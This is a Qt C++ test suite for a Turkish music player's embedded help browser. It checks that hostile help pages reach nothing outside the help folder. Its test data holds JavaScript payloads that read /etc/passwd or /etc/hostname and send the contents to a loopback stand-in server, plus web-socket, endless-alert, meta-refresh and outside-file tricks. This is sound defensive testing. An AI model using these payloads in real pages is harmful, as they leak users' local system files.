#include "backends/webengine/BrowserLoader.h"
#include "support/WidgetColours.h"

#include <QApplication>
#include <QDesktopServices>
#include <QDir>
#include <QFile>
#include <QLibraryInfo>
#include <QMessageBox>
#include <QPushButton>
#include <QRegularExpression>
#include <QSignalSpy>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QTest>
#include <QTextBrowser>
#include <QVBoxLayout>

#include <algorithm>
#include <memory>

using namespace Qt::StringLiterals;

namespace test {
namespace {

// The engine starts processes of its own on its first load; a loaded machine needs a while.
constexpr int LoadTimeoutMs = 15000;

const QUrl& helpPage()
{
    static const QUrl page = QUrl::fromLocalFile(QStringLiteral(EZGIVAR_HELP_PAGE));
    return page;
}

bool engineLibraryMapped()
{
    QFile maps(u"/proc/self/maps"_s);
    return maps.open(QIODevice::ReadOnly) && maps.readAll().contains("libQt6WebEngineCore");
}

// A shown window holding one view, as the help window holds its browser: the view goes
// before the window.
struct HostedView
{
    explicit HostedView(platform::BrowserFactory& factory)
    {
        auto* fill = new QVBoxLayout(&window);
        view = factory.createView(&window);
        fill->addWidget(view->widget());
        window.resize(640, 480);
        window.show();
    }

    QWidget* widget() const { return view->widget(); }
    // The engine view tells its address and title through its meta-object only: the test,
    // like the player, does not link the engine.
    QUrl address() const { return widget()->property("url").toUrl(); }
    QString title() const { return widget()->property("title").toString(); }

    QWidget window;
    std::unique_ptr<platform::BrowserView> view;
};

bool anyMessageBoxShown()
{
    const QWidgetList windows = QApplication::topLevelWidgets();
    return std::any_of(windows.cbegin(), windows.cend(),
        [](QWidget* window) { return qobject_cast<QMessageBox*>(window) != nullptr; });
}

// Whether the widget shows a patch of the pure red the hostile pages' secrets are painted in.
bool showsRed(QWidget* widget)
{
    const QImage shot = widget->grab().toImage();
    for (int y = 0; y < shot.height(); y += 4) {
        for (int x = 0; x < shot.width(); x += 4) {
            const QColor colour = shot.pixelColor(x, y);
            if (colour.red() > 200 && colour.green() < 60 && colour.blue() < 60)
                return true;
        }
    }
    return false;
}

bool writeFile(const QString& path, const QByteArray& contents)
{
    QFile file(path);
    return file.open(QIODevice::WriteOnly) && file.write(contents) == contents.size();
}

// A server on the loopback interface that a page must never reach: it records every
// connection and answers none.
struct LoopbackServer
{
    LoopbackServer()
    {
        QObject::connect(&server, &QTcpServer::newConnection, [this] {
            while (QTcpSocket* connection = server.nextPendingConnection())
                connections << connection->peerAddress().toString();
        });
        server.listen(QHostAddress::LocalHost);
    }
    QString address() const { return u"127.0.0.1:%1"_s.arg(server.serverPort()); }

    QTcpServer server;
    QStringList connections;
};

// Stands in for the player window beside the help window: it counts the clicks it takes.
struct OtherWindow
{
    OtherWindow()
    {
        button.setText(u"Dur"_s);
        QObject::connect(&button, &QPushButton::clicked, [this] { ++clicks; });
        button.show();
    }
    // True when a click reaches it.
    bool takesAClick()
    {
        const int before = clicks;
        QTest::mouseClick(&button, Qt::LeftButton);
        return clicks == before + 1;
    }

    QPushButton button;
    int clicks = 0;
};

// Receives the addresses the program hands to the user's web browser.
class WebBrowserStandIn : public QObject
{
    Q_OBJECT
public:
    WebBrowserStandIn()
    {
        QDesktopServices::setUrlHandler(u"http"_s, this, "open");
        QDesktopServices::setUrlHandler(u"https"_s, this, "open");
    }
    ~WebBrowserStandIn() override
    {
        QDesktopServices::unsetUrlHandler(u"http"_s);
        QDesktopServices::unsetUrlHandler(u"https"_s);
    }

    QList<QUrl> opened;

public Q_SLOTS:
    void open(const QUrl& address) { opened << address; }
};

// A help folder of the test's own, beside a folder of secrets:
//   <root>/yardim/yardim.htm          the page under test
//   <root>/yardim/kirmizi.png         a red picture of the folder's own
//   <root>/yardim/alt/ikinci.htm      a second page, with its stylesheet alt/stil.css
//   <root>/yardim/baglanti -> <root>/disari
//   <root>/disari/gizli.htm, kirmizi.png   red secrets outside
// In every page "%SERVER%" becomes the loopback server's address and "%ROOT%" the root.
struct HelpFolderOnDisk
{
    explicit HelpFolderOnDisk(const QString& server)
        : m_server(server)
    {
        const QDir root(m_root.path());
        QImage red(64, 64, QImage::Format_RGB32);
        red.fill(Qt::red);
        m_ready = m_root.isValid() && root.mkpath(u"yardim/alt"_s) && root.mkpath(u"disari"_s)
            && red.save(path(u"yardim/kirmizi.png"_s)) && red.save(path(u"disari/kirmizi.png"_s))
            && writeFile(path(u"disari/gizli.htm"_s),
                "<html><body style='background:#ff0000'>gizli</body></html>")
            && writeFile(path(u"yardim/alt/stil.css"_s), "body { color: #202020; }")
            && writeFile(path(u"yardim/alt/ikinci.htm"_s),
                "<html><head><title>İkinci</title><link rel=stylesheet href=stil.css></head>"
                "<body><p>İkinci sayfa</p></body></html>")
            && QFile::link(path(u"disari"_s), path(u"yardim/baglanti"_s));
    }

    bool isReady() const { return m_ready; }
    QString path(const QString& relative) const { return m_root.filePath(relative); }
    QUrl page() const { return QUrl::fromLocalFile(path(u"yardim/yardim.htm"_s)); }
    bool writePage(QString html) const
    {
        html.replace(u"%SERVER%"_s, m_server).replace(u"%ROOT%"_s, m_root.path());
        return writeFile(path(u"yardim/yardim.htm"_s), html.toUtf8());
    }

private:
    QTemporaryDir m_root;
    QString m_server;
    bool m_ready = false;
};

// A page titled "Tuzak" with `body`; a script that runs renames it first.
QString trapPage(const QString& head, const QString& body)
{
    return u"<!DOCTYPE html><html><head><meta charset=utf-8><title>Tuzak</title>"_s + head
        + u"<script>document.title = 'Betik çalıştı';</script></head><body>"_s + body
        + u"</body></html>"_s;
}

} // namespace

class HelpBrowserTest : public QObject
{
    Q_OBJECT

public:
    // Before the QApplication, as main() does.
    static void initMain() { platform::prepareBrowserEngine(); }

private Q_SLOTS:
    void init();
    void cleanup();

    // Runs first: once loaded, the engine stays for the rest of the run.
    void engineIsLoadedByTheFirstViewOnly();
    void showsTheHelpPage();
    void missingPageShowsTheEnginesErrorPageAndReportsNothing();
    void inPageLinkAndBackFollowTheHistory();
    void hostilePagesReachNothing_data();
    void hostilePagesReachNothing();
    void linksTheUserFollows_data();
    void linksTheUserFollows();
    void standsInWithTurkishErrorPageWhenPluginCannotBeLoaded_data();
    void standsInWithTurkishErrorPageWhenPluginCannotBeLoaded();

private:
    void requireEngine();
    // Navigates and waits for the end of the load; returns whether it succeeded.
    static bool load(HostedView& host, const QUrl& address);

    std::unique_ptr<platform::BrowserFactory> m_factory;
};

void HelpBrowserTest::init()
{
    qunsetenv("EZGIVAR_PLUGIN_PATH");
}

void HelpBrowserTest::cleanup()
{
    qunsetenv("EZGIVAR_PLUGIN_PATH");
}

void HelpBrowserTest::requireEngine()
{
    if (!EZGIVAR_WEBENGINE_BUILT)
        QSKIP("built without the browser engine plugin");
    // The engine, loaded late on purpose, says it would rather have been set up at start-up;
    // the share context the plugin provides is what it needs.
    QTest::failOnWarning(QRegularExpression(u"engine not loaded"_s));
    if (!m_factory)
        m_factory = platform::createBrowserFactory();
}

bool HelpBrowserTest::load(HostedView& host, const QUrl& address)
{
    QSignalSpy finished(host.widget(), SIGNAL(loadFinished(bool)));
    host.view->navigate(address);
    if (!finished.wait(LoadTimeoutMs) && finished.isEmpty())
        return false;
    return finished.constFirst().constFirst().toBool();
}

void HelpBrowserTest::engineIsLoadedByTheFirstViewOnly()
{
    QVERIFY2(!engineLibraryMapped(), "the engine came with the loader");
    requireEngine();
    QVERIFY2(!engineLibraryMapped(), "the engine came with the factory");

    HostedView host(*m_factory);

    QVERIFY(host.widget()->inherits("QWebEngineView"));
    QVERIFY(engineLibraryMapped());
}

void HelpBrowserTest::showsTheHelpPage()
{
    requireEngine();
    HostedView host(*m_factory);

    QVERIFY(load(host, helpPage()));

    // Read from the page's own <title>: the page parsed as UTF-8.
    QTRY_COMPARE(host.title(), u"Ezgivar Yardım"_s);
    QCOMPARE(host.address(), helpPage());
}

void HelpBrowserTest::missingPageShowsTheEnginesErrorPageAndReportsNothing()
{
    requireEngine();
    QTemporaryDir startFolder;
    QVERIFY(startFolder.isValid());
    const QUrl missing = QUrl::fromLocalFile(startFolder.filePath(u"yardim/yardim.htm"_s));
    HostedView host(*m_factory);

    QVERIFY(!load(host, missing));

    QCOMPARE(host.address(), missing);
    // The engine's own page, painted when the engine gets to it.
    QTRY_VERIFY_WITH_TIMEOUT(coloursShown(host.widget()) > 1, LoadTimeoutMs);
    QVERIFY(host.widget()->isVisible());
    QVERIFY(!QApplication::activeModalWidget());
    QVERIFY(!anyMessageBoxShown());
}

void HelpBrowserTest::inPageLinkAndBackFollowTheHistory()
{
    requireEngine();
    HostedView host(*m_factory);
    // Keys go to the active window; without a window manager nobody else activates it.
    QVERIFY(QTest::qWaitForWindowExposed(&host.window));
    host.window.activateWindow();
    QVERIFY(QTest::qWaitForWindowActive(&host.window));
    QVERIFY(load(host, helpPage()));
    QWidget* page = host.widget()->focusProxy();
    QVERIFY(page);
    page->setFocus();

    // The first link of the page is the first entry of its table of contents.
    QTest::keyClick(page, Qt::Key_Tab);
    QTest::keyClick(page, Qt::Key_Return);
    QTRY_COMPARE_WITH_TIMEOUT(host.address().fragment(), u"baslarken"_s, LoadTimeoutMs);
    QCOMPARE(host.address().adjusted(QUrl::RemoveFragment), helpPage());

    QTest::keyClick(page, Qt::Key_Left, Qt::AltModifier);
    QTRY_COMPARE_WITH_TIMEOUT(host.address(), helpPage(), LoadTimeoutMs);
    QTest::keyClick(page, Qt::Key_Right, Qt::AltModifier);
    QTRY_COMPARE_WITH_TIMEOUT(host.address().fragment(), u"baslarken"_s, LoadTimeoutMs);
}

void HelpBrowserTest::hostilePagesReachNothing_data()
{
    QTest::addColumn<QString>("head");
    QTest::addColumn<QString>("body");
    // Only the row with a red picture of the folder's own shows red.
    QTest::addColumn<bool>("showsRedPicture");

    const QString sendOut = u"new Image().src = 'http://%SERVER%/?' + encodeURIComponent(%1);"_s;
    QTest::newRow("a script reads /etc/passwd by synchronous request and sends it out")
        << QString()
        << u"<script>var r = new XMLHttpRequest(); r.open('GET', 'file:///etc/passwd', false);"
           "r.send(); "_s
            + sendOut.arg(u"r.responseText"_s) + u"</script>"_s
        << false;
    QTest::newRow("a script fetches a local file and sends it out")
        << QString()
        << u"<script>fetch('file:///etc/hostname').then(r => r.text()).then(t => "
           "fetch('http://%SERVER%/?' + t));</script>"_s
        << false;
    QTest::newRow("a script reads an iframe of a local file")
        << QString()
        << u"<iframe id=f src='file:///etc/passwd' onload=\"%1\"></iframe>"_s.arg(
               sendOut.arg(u"document.getElementById('f').contentDocument.body.innerText"_s))
        << false;
    QTest::newRow("a script opens a web socket to the loopback server")
        << QString()
        << u"<script>var s = new WebSocket('ws://%SERVER%/'); s.onopen = () => s.send('x');"
           "</script>"_s
        << false;
    QTest::newRow("a script shows alerts without end")
        << QString() << u"<script>for (;;) alert('Tamam deyin');</script>"_s << false;
    QTest::newRow("a meta refresh to the web")
        << u"<meta http-equiv=refresh content='0; url=http://%SERVER%/yenile'>"_s << QString()
        << false;
    QTest::newRow("a meta refresh to a local file outside")
        << u"<meta http-equiv=refresh content='0; url=file://%ROOT%/disari/gizli.htm'>"_s
        << QString() << false;
    QTest::newRow("a picture from the web")
        << QString() << u"<img src='http://%SERVER%/resim.png' width=64 height=64>"_s << false;
    QTest::newRow("a frame from the web")
        << QString() << u"<iframe src='http://%SERVER%/cerceve.htm'></iframe>"_s << false;
    QTest::newRow("stylesheets, fonts and backgrounds from the web")
        << u"<link rel=stylesheet href='http://%SERVER%/stil.css'>"
           "<style>@import url('http://%SERVER%/ithal.css');"
           "@font-face { font-family: uzak; src: url('http://%SERVER%/yazi.woff'); }"
           "body { font-family: uzak; background: url('http://%SERVER%/zemin.png'); }"
           "</style>"_s
        << u"<p>Metin</p>"_s << false;
    QTest::newRow("media, objects and links made to load ahead")
        << u"<link rel=preconnect href='http://%SERVER%'>"
           "<link rel=prefetch href='http://%SERVER%/sonra.htm'>"
           "<link rel=preload as=image href='http://%SERVER%/once.png'>"
           "<link rel=icon href='http://%SERVER%/simge.ico'>"_s
        << u"<video src='http://%SERVER%/film.webm' autoplay></video>"
           "<audio src='http://%SERVER%/ses.ogg' autoplay></audio>"
           "<object data='http://%SERVER%/nesne'></object>"
           "<embed src='http://%SERVER%/gomulu'>"_s
        << false;
    QTest::newRow("a frame of a local file outside")
        << QString()
        << u"<iframe src='file://%ROOT%/disari/gizli.htm' width=300 height=200></iframe>"_s
        << false;
    QTest::newRow("a picture outside through ..")
        << QString() << u"<img src='../disari/kirmizi.png' width=200 height=200>"_s << false;
    QTest::newRow("a picture outside through a link in the folder")
        << QString() << u"<img src='baglanti/kirmizi.png' width=200 height=200>"_s << false;
    QTest::newRow("a picture of the folder's own is shown")
        << QString() << u"<img src='kirmizi.png' width=200 height=200>"_s << true;
}

void HelpBrowserTest::hostilePagesReachNothing()
{
    QFETCH(QString, head);
    QFETCH(QString, body);
    QFETCH(bool, showsRedPicture);
    requireEngine();
    LoopbackServer server;
    QVERIFY(server.server.isListening());
    HelpFolderOnDisk folder(server.address());
    QVERIFY(folder.isReady());
    QVERIFY(folder.writePage(trapPage(head, body)));
    OtherWindow player;
    HostedView host(*m_factory);

    load(host, folder.page());
    // A refresh or a script acts after the load; give it the moment it would need.
    QTest::qWait(500);

    QCOMPARE(server.connections, QStringList());
    QCOMPARE(host.title(), u"Tuzak"_s);
    QCOMPARE(host.address(), folder.page());
    QVERIFY(!QApplication::activeModalWidget());
    QVERIFY(!anyMessageBoxShown());
    QVERIFY(player.takesAClick());
    if (showsRedPicture)
        QTRY_VERIFY_WITH_TIMEOUT(showsRed(host.widget()), LoadTimeoutMs);
    else
        QVERIFY(!showsRed(host.widget()));
}

void HelpBrowserTest::linksTheUserFollows_data()
{
    QTest::addColumn<QString>("link");
    // The page shown after the click, below the help folder.
    QTest::addColumn<QString>("shownPage");
    // What goes to the user's web browser.
    QTest::addColumn<QString>("openedInBrowser");

    QTest::newRow("a page of the help folder")
        << u"<a href='alt/ikinci.htm'>İkinci</a>"_s << u"alt/ikinci.htm"_s << QString();
    QTest::newRow("a web page opens in the user's browser")
        << u"<a href='http://%SERVER%/sayfa?a=%C3%BC'>Web</a>"_s << u"yardim.htm"_s
        << u"http://%SERVER%/sayfa?a=%C3%BC"_s;
    QTest::newRow("a secure web page opens in the user's browser")
        << u"<a href='https://%SERVER%/sayfa'>Web</a>"_s << u"yardim.htm"_s
        << u"https://%SERVER%/sayfa"_s;
    QTest::newRow("a web page meant for a new window opens in the user's browser")
        << u"<a href='http://%SERVER%/yeni' target=_blank>Web</a>"_s << u"yardim.htm"_s
        << u"http://%SERVER%/yeni"_s;
    QTest::newRow("a local page outside the help folder goes nowhere")
        << u"<a href='../disari/gizli.htm'>Dışarı</a>"_s << u"yardim.htm"_s << QString();
    QTest::newRow("a page of the help folder meant for a new window opens no window")
        << u"<a href='alt/ikinci.htm' target=_blank>İkinci</a>"_s << u"yardim.htm"_s << QString();
}

void HelpBrowserTest::linksTheUserFollows()
{
    QFETCH(QString, link);
    QFETCH(QString, shownPage);
    QFETCH(QString, openedInBrowser);
    requireEngine();
    LoopbackServer server;
    QVERIFY(server.server.isListening());
    HelpFolderOnDisk folder(server.address());
    QVERIFY(folder.isReady());
    QVERIFY(folder.writePage(trapPage(QString(), link)));
    const QUrl shown = QUrl::fromLocalFile(folder.path(u"yardim/"_s + shownPage));
    const QList<QUrl> opened = openedInBrowser.isEmpty()
        ? QList<QUrl>()
        : QList<QUrl> { QUrl(QString(openedInBrowser).replace(u"%SERVER%"_s, server.address())) };
    WebBrowserStandIn browser;
    HostedView host(*m_factory);
    QVERIFY(QTest::qWaitForWindowExposed(&host.window));
    host.window.activateWindow();
    QVERIFY(QTest::qWaitForWindowActive(&host.window));
    QVERIFY(load(host, folder.page()));
    QWidget* page = host.widget()->focusProxy();
    QVERIFY(page);
    page->setFocus();

    QTest::keyClick(page, Qt::Key_Tab);
    QTest::keyClick(page, Qt::Key_Return);

    if (shown != folder.page()) {
        QTRY_COMPARE_WITH_TIMEOUT(host.address(), shown, LoadTimeoutMs);
        QTRY_COMPARE_WITH_TIMEOUT(host.title(), u"İkinci"_s, LoadTimeoutMs);
        QTest::keyClick(page, Qt::Key_Left, Qt::AltModifier);
        QTRY_COMPARE_WITH_TIMEOUT(host.address(), folder.page(), LoadTimeoutMs);
    } else if (!opened.isEmpty()) {
        QTRY_COMPARE_WITH_TIMEOUT(browser.opened, opened, LoadTimeoutMs);
    } else {
        QTest::qWait(500);
    }
    QCOMPARE(browser.opened, opened);
    QCOMPARE(host.address(), folder.page());
    QCOMPARE(server.connections, QStringList());
    QVERIFY(!QApplication::activeModalWidget());
}

void HelpBrowserTest::standsInWithTurkishErrorPageWhenPluginCannotBeLoaded_data()
{
    // Written under the plugin's file name, unless null.
    QTest::addColumn<QByteArray>("pluginFileContents");

    QTest::newRow("no plugin in the folder") << QByteArray();
    QTest::newRow("a file that is no library") << QByteArray("not a library\n");
    QFile otherPlugin(
        QLibraryInfo::path(QLibraryInfo::PluginsPath) + u"/imageformats/libqico.so"_s);
    QVERIFY(otherPlugin.open(QIODevice::ReadOnly));
    QTest::newRow("a Qt plugin of another kind") << otherPlugin.readAll();
}

void HelpBrowserTest::standsInWithTurkishErrorPageWhenPluginCannotBeLoaded()
{
    QFETCH(QByteArray, pluginFileContents);
    QTemporaryDir pluginFolder;
    QVERIFY(pluginFolder.isValid());
    const QString pluginFile = pluginFolder.filePath(QStringLiteral(EZGIVAR_BROWSER_PLUGIN_FILE));
    if (!pluginFileContents.isNull()) {
        QFile file(pluginFile);
        QVERIFY(file.open(QIODevice::WriteOnly));
        QCOMPARE(file.write(pluginFileContents), pluginFileContents.size());
    }
    qputenv("EZGIVAR_PLUGIN_PATH", QFile::encodeName(pluginFolder.path()));
    // The warning names the file it tried.
    QTest::ignoreMessage(QtWarningMsg,
        QRegularExpression(u"engine not loaded.*"_s + QRegularExpression::escape(pluginFile)));
    const QUrl address = QUrl::fromLocalFile(u"/nerede/yardim/yardim.htm"_s);

    const std::unique_ptr<platform::BrowserFactory> factory = platform::createBrowserFactory();
    HostedView host(*factory);
    host.view->navigate(address);

    auto* standIn = qobject_cast<QTextBrowser*>(host.widget());
    QVERIFY(standIn);
    const QString shown = standIn->toPlainText();
    QVERIFY2(shown.contains(u"Yardım görüntüleyicisi başlatılamadı"_s), qUtf8Printable(shown));
    QVERIFY2(shown.contains(u"/nerede/yardim/yardim.htm"_s), qUtf8Printable(shown));
    QVERIFY(!anyMessageBoxShown());
}

} // namespace test

QTEST_MAIN(test::HelpBrowserTest)
#include "HelpBrowserTest.moc"
